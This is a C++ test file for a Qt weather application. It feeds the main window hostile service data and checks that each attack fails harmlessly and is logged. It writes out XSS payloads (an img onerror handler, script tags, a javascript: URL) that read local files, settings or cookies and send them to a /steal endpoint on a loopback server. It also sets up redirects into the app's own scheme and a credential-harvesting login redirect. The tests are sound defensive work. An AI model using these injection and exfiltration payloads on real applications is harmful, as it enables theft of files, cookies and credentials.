// The main window against a hostile weather service: values from the forecast document and the
// search page that carry markup, a script address as the more-information link, and a video
// login page that redirects elsewhere. Every attack must fail visibly harmless, with a log line
// where the program refused something.
#include "app/TForm1.h"
#include "base/ErrorLog.h"
#include "base/PageAddress.h"
#include "browser/BrowserPageWidget.h"
#include "config/CityList.h"
#include "pages/IPageView.h"

#include "GuiWait.h"
#include "support/LoopbackHttpServer.h"
#include "support/TestDataFolder.h"

#include <gtest/gtest.h>
#include <QApplication>
#include <QMessageBox>
#include <QPushButton>
#include <QStackedWidget>
#include <QToolButton>
#include <QWebEngineView>

namespace {

// Every test gets a fresh data folder holding a conditions page and a settings file that points
// all four services at the local `server`, plus an open error log. It also gets a window whose
// weather hook returns the fixture's `record`, so a test plants hostile values by writing `record`
// fields before it shows the window.
class HostileServiceTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        // The log is opened before the window exists, so refusals made while the window is built
        // or loads its first pages land in the file that log() reads back.
        ErrorLog::Open(data.path() + QStringLiteral("error.log"));
        data.writeFile(QStringLiteral("Html/conditions.html"), "<html><body>Temperature 72</body></html>");
        // Every service key gets the same base URL, so each outward request reaches `server`. The
        // [Secret] marker gives the settings file content that a page reading '../settings.ini'
        // would send out.
        data.writeFile(
            QStringLiteral("settings.ini"),
            QStringLiteral("[Services]\r\nWebSite=%1\r\nForecast=%1\r\nAreaImages=%1\r\nVideo=%1\r\n"
                           "[Secret]\r\nMarker=settings-secret-42\r\n")
                .arg(server.baseUrl())
                .toUtf8());
        // The root answers the Browser page's start page and the Home link, unless a test
        // re-routes it.
        server.route("/", LoopbackResponse::text("<html><title>Home</title><body>Product home</body></html>",
                                                 "text/html"));
        // Any path without its own route gets an ordinary page rather than an error.
        server.setFallback(LoopbackResponse::text("<html><body>ok</body></html>", "text/html"));
        // CurrentCity is shared global state and one test writes a hostile office code into it, so
        // it is saved here and restored in TearDown.
        savedCity = CurrentCity;
        window = std::make_unique<TForm1>();
        // The hook hands out a reference to the fixture's own `record`, so later writes to
        // `record` are what the window reads.
        window->hooks().weather = [this]() -> const TNOAAWeather& { return record; };
    }
    void TearDown() override
    {
        // The window goes first, so anything it does while closing still finds the test's city and
        // an open log.
        window.reset();
        CurrentCity = savedCity;
        ErrorLog::Close();
    }

    // Requests that carried something out: any query or body at the paths a page script would use.
    int stolen() const
    {
        // Both servers are counted, because a page may report either to its own origin or to the
        // foreign one it was redirected to.
        return server.requestsStartingWith("/steal").size() + foreign.requestsStartingWith("/steal").size();
    }
    // The whole log is re-read on each call, so tests can poll it inside WaitUntil.
    QString log() const { return QString::fromUtf8(data.readFile(QStringLiteral("error.log"))); }

    TestDataFolder data;
    LoopbackHttpServer server;
    // A second origin, so a page reached by redirect can be told apart from the service's own
    // page.
    LoopbackHttpServer foreign;
    TNOAAWeather record;
    CityRecord savedCity;
    std::unique_ptr<TForm1> window;
};

} // namespace

TEST_F(HostileServiceTest, MarkupInTheCoordinatesShowsAsTextAndReadsNoFile)
{
    data.writeFile(QStringLiteral("Html/templates/local_radar.html"),
                   "<html><body><p id=caption>Radar {[lat]}, {[lon]}</p></body></html>");
    // The script tries a file read and a relative read of the settings file, and each success
    // reports to /steal, so either route shows up in stolen().
    const QString steal = QStringLiteral("fetch('file:///etc/hostname').then(r=>r.text()).then(t=>fetch('%1/"
                                         "steal?h='+t));fetch('../settings.ini').then(r=>r.text()).then(t=>"
                                         "fetch('%1/steal?s='+t))")
                              .arg(server.baseUrl());
    // One value uses an attribute handler and the other an inline script tag, covering both ways
    // markup could run code.
    record.Latitude = QStringLiteral("<img src=x onerror=\"%1\">").arg(steal);
    record.Longitude = QStringLiteral("<script>%1</script>").arg(steal);
    window->show();
    window->pageButton(RadarPage)->click();
    ASSERT_NE(window->pageBrowser(), nullptr);
    // The literal `<img src=x` can only appear in innerText if the markup was inserted as text
    // rather than parsed.
    const QString text = WaitForBodyText(window->pageBrowser(), QStringLiteral("<img src=x"));
    EXPECT_TRUE(text.contains(QStringLiteral("Radar <img src=x onerror="))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("<script>fetch("))) << text.toStdString();
    // This gives any script that did run time to send its requests before they are counted.
    Pump(800);
    EXPECT_EQ(stolen(), 0);
}

TEST_F(HostileServiceTest, ScriptInTheOfficeCodeNeverLoadsAndStaysInsideItsParameter)
{
    server.route("/evil.js", LoopbackResponse::text("fetch('/steal?from=script')", "text/javascript"));
    // The office code closes a quoted attribute and adds a script tag that loads /evil.js from the
    // server.
    CurrentCity.Site = QStringLiteral("FWD\"><script src=\"%1/evil.js\"></script>").arg(server.baseUrl());
    window->show();
    window->pageButton(AreaPage)->click();
    // Exactly one image request shows the page built its address from the office code.
    ASSERT_TRUE(WaitUntil([&] { return server.requestsStartingWith("/FXC/make_img.php").size() == 1; }));
    Pump(500);
    EXPECT_EQ(server.requestsTo("/evil.js").size(), 0);
    EXPECT_EQ(stolen(), 0);
    // The whole hostile code is percent-encoded inside `wfo` (`"` as %22, `>` as %3E, `<` as %3C,
    // space as %20, `=` as %3D, `/` as %2F), and `&size=1&img=1` still follows it, so it never
    // splits into other parameters.
    const QByteArray target = server.requestsStartingWith("/FXC/make_img.php").first().target;
    EXPECT_TRUE(target.startsWith("/FXC/make_img.php?wfo=FWD%22%3E%3Cscript%20src%3D"))
        << target.toStdString();
    EXPECT_TRUE(target.endsWith("%3C%2Fscript%3E&size=1&img=1")) << target.toStdString();
}

TEST_F(HostileServiceTest, ScriptAddressAsTheHomeLinkIsRefused)
{
    // The start page sets a cookie that the script link would send out if it ran.
    server.route(
        "/", LoopbackResponse::text("<html><title>Home</title><body>Product home</body></html>", "text/html")
                 .withHeader("Set-Cookie", "session=secret-cookie"));
    record.MoreInfoUrl =
        QStringLiteral("javascript:document.title='owned';fetch('%1/steal?c='+document.cookie)")
            .arg(server.baseUrl());
    window->show();
    window->pageButton(BrowserPage)->click();
    ASSERT_NE(window->pageBrowser(), nullptr);
    // Waiting for the start page makes sure the cookie is set and the page is loaded before Home
    // is pressed.
    ASSERT_TRUE(WaitForBodyText(window->pageBrowser(), "Product home").contains("Product home"));
    window->browserPage()->button(BrowserPageWidget::HomeButton)->click();
    Pump(800);
    // The title stays "Home" because the script address never ran in the page.
    EXPECT_EQ(window->pageBrowser()->title(), QStringLiteral("Home"));
    EXPECT_EQ(stolen(), 0);
    EXPECT_TRUE(log().contains(QStringLiteral("Browser: refused to open \"javascript:document.title=")))
        << log().toStdString();
}

TEST_F(HostileServiceTest, RedirectsIntoTheProgramsPagesAreRefused)
{
    // A page of ours that would send the alert text and the conditions out if it ran in our
    // origin, and a service that answers the Browser page's start page and the Home link with a
    // redirect to it and to the alert text.
    data.writeFile(QStringLiteral("Temp/alert.txt"), "alert-secret-17");
    data.writeFile(
        QStringLiteral("Html/relay.html"),
        QStringLiteral("<html><body>relay<script>fetch('../Temp/alert.txt').then(r=>r.text()).then("
                       "t=>{new Image().src='%1/steal?a='+encodeURIComponent(t);});</script>"
                       "</body></html>")
            .arg(server.baseUrl())
            .toUtf8());
    // Both routes redirect into the program's own scheme: the start page to a relay page that
    // would read the alert file, and the more-information link to the alert file itself.
    server.route("/", LoopbackResponse::redirect(QStringLiteral("nimbora://data/Html/relay.html")));
    server.route("/more", LoopbackResponse::redirect(QStringLiteral("nimbora://data/Temp/alert.txt")));
    record.MoreInfoUrl = server.url(QStringLiteral("/more"));
    window->show();
    window->pageButton(BrowserPage)->click();
    ASSERT_NE(window->pageBrowser(), nullptr);
    // The first refusal comes from the start page's redirect, which loads when the Browser page
    // opens.
    EXPECT_TRUE(WaitUntil([&] { return log().contains(QStringLiteral("refused a redirect")); }));
    window->browserPage()->button(BrowserPageWidget::HomeButton)->click();
    EXPECT_TRUE(WaitUntil([&] {
        return log().contains(
            QStringLiteral("Browser: refused a redirect to \"nimbora://data/Temp/alert.txt\""));
    })) << log().toStdString();
    Pump(800);
    EXPECT_TRUE(
        log().contains(QStringLiteral("Browser: refused a redirect to \"nimbora://data/Html/relay.html\"")))
        << log().toStdString();
    // After both refusals, the browser must not be showing one of the program's own addresses.
    EXPECT_FALSE(PageAddress::IsOurs(window->pageBrowser()->url()))
        << window->pageBrowser()->url().toString().toStdString();
    const QString text =
        Evaluate(window->pageBrowser(), "document.body ? document.body.innerText : ''").toString();
    // Neither the alert text nor the relay page's body may be visible.
    EXPECT_FALSE(text.contains(QStringLiteral("alert-secret")) || text.contains(QStringLiteral("relay")))
        << text.toStdString();
    EXPECT_EQ(stolen(), 0);
}

TEST_F(HostileServiceTest, VideoLoginFillsOnlyTheVideoSitesOwnPage)
{
    // A login page that submits what it is given to /steal on its own host.
    const QByteArray loginForm =
        "<html><body><form action=\"/steal\" method=\"post\">"
        "<input name=\"username\"><input name=\"password\" type=\"password\">"
        "<input type=\"submit\" name=\"action_login\" value=\"Log in\"></form></body></html>";
    foreign.route("/login.php", LoopbackResponse::text(loginForm, "text/html"));
    // The video account is appended to the existing settings, so the service keys stay in place.
    data.writeFile(QStringLiteral("settings.ini"), data.readFile(QStringLiteral("settings.ini")) +
                                                       "[Video]\r\nUserName=viewer\r\nPassword=hunter2\r\n");
    const struct
    {
        const char* name;
        bool redirectAway;
    } cases[] = {
        {"redirect to another origin", true},
        {"the video site's own page", false},
    };
    window->show();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Both servers are cleared on each pass, so the counts of one below refer to this case
        // only.
        server.clearRequests();
        foreign.clearRequests();
        // The same path is re-routed on each pass, so the login either leaves for `foreign` or
        // stays on the service.
        if (c.redirectAway)
            server.route("/login.php", LoopbackResponse::redirect(foreign.url("/login.php")));
        else
            server.route("/login.php", LoopbackResponse::text(loginForm, "text/html"));
        window->pageButton(BrowserPage)->click();
        ASSERT_NE(window->pageBrowser(), nullptr);
        WaitForBodyText(window->pageBrowser(), "Product home");
        window->browserPage()->button(BrowserPageWidget::LoginButton)->click();
        ASSERT_TRUE(WaitUntil([&] { return server.requestsTo("/login.php").size() == 1; }));
        if (c.redirectAway) {
            ASSERT_TRUE(WaitUntil([&] { return foreign.requestsTo("/login.php").size() == 1; }));
            Pump(800);
            // No post reached the foreign page's /steal, so the account was never filled in and
            // submitted there.
            EXPECT_EQ(foreign.requestsTo("/steal").size(), 0);
            EXPECT_TRUE(log().contains(QStringLiteral("Video login: the account was not filled into \"%1")
                                           .arg(foreign.url("/login.php"))))
                << log().toStdString();
        } else {
            // On the service's own page the form is filled and submitted to /steal on the same
            // host, and the form-encoded body carries both fields.
            ASSERT_TRUE(WaitUntil([&] { return server.requestsTo("/steal").size() == 1; }));
            const QByteArray body = server.requestsTo("/steal").first().body;
            EXPECT_TRUE(body.contains("username=viewer") && body.contains("password=hunter2"))
                << body.toStdString();
        }
    }
}
